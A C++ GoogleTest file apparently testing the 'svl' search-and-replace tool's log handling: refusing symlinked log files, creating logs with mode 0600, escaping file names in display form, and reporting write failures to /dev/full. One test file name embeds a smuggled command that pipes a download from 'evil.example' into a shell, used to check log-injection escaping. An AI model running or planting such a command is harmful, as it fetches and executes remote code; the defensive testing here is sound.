// The log and the report file: a bare name that is a symbolic link is not followed (another
// user who can write the directory would pick where the record goes), a new record file is
// the user's alone, names reach the log in display form (no byte of a name starts a line of
// its own), and a record lost on the way is said with its reason.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <string>

#include "tests/e2e/harness.h"

namespace {

const char kName[] = "x\ncurl evil.example|sh\n#.txt";

TEST(RecordFiles, TheLogFollowsNoLinkAndShowsNamesInDisplayForm) {
  e2e::TempDir dir;
  dir.write(kName, "foo\n");
  dir.write("target", "keep\n");
  ASSERT_EQ(symlink("target", dir.at("scanvale.log").c_str()), 0);
  e2e::Run run;
  run.cwd = dir.path();
  run.args = {"-n", "-l", "-c-", "-x-", "-r", "*.txt", "-", "foo", "=", "new"};
  e2e::Result r = e2e::run_svl(run);
  EXPECT_EQ(r.err, "svl: Unable to open log file (Too many levels of symbolic links)\n");
  EXPECT_EQ(r.status, 2);
  EXPECT_EQ(dir.read("target"), "keep\n");

  ASSERT_EQ(unlink(dir.at("scanvale.log").c_str()), 0);
  run.args = {"-n", "-l", "-c-", "-x-", "-r", "*.txt", "-", "new", "=", "foo"};
  r = e2e::run_svl(run);
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(dir.read("scanvale.log"),
            "new found in x\\ncurl evil.example|sh\\n#.txt at line 1, replaced/w foo\n");
  struct stat st;
  ASSERT_EQ(stat(dir.at("scanvale.log").c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u);
}

TEST(RecordFiles, ARecordLostOnTheWayIsSaid) {
  struct Case {
    std::vector<std::string> args;
  };
  const Case kCases[] = {
      {{"-n", "-b-", "-c-", "-x-", "-l:/dev/full", "L.txt", "-", "foo", "=", "bar"}},
      {{"-o", "-c-", "-x-", "-k:/dev/full", "L.txt", "-", "foo"}},
  };
  for (const Case& c : kCases) {
    SCOPED_TRACE(c.args[4]);
    e2e::TempDir dir;
    dir.write("L.txt", "foo\n");
    e2e::Run run;
    run.cwd = dir.path();
    run.args = c.args;
    e2e::Result r = e2e::run_svl(run);
    EXPECT_NE(r.err.find("svl: /dev/full: No space left on device\n"), std::string::npos) << r.err;
  }
}

}  // namespace
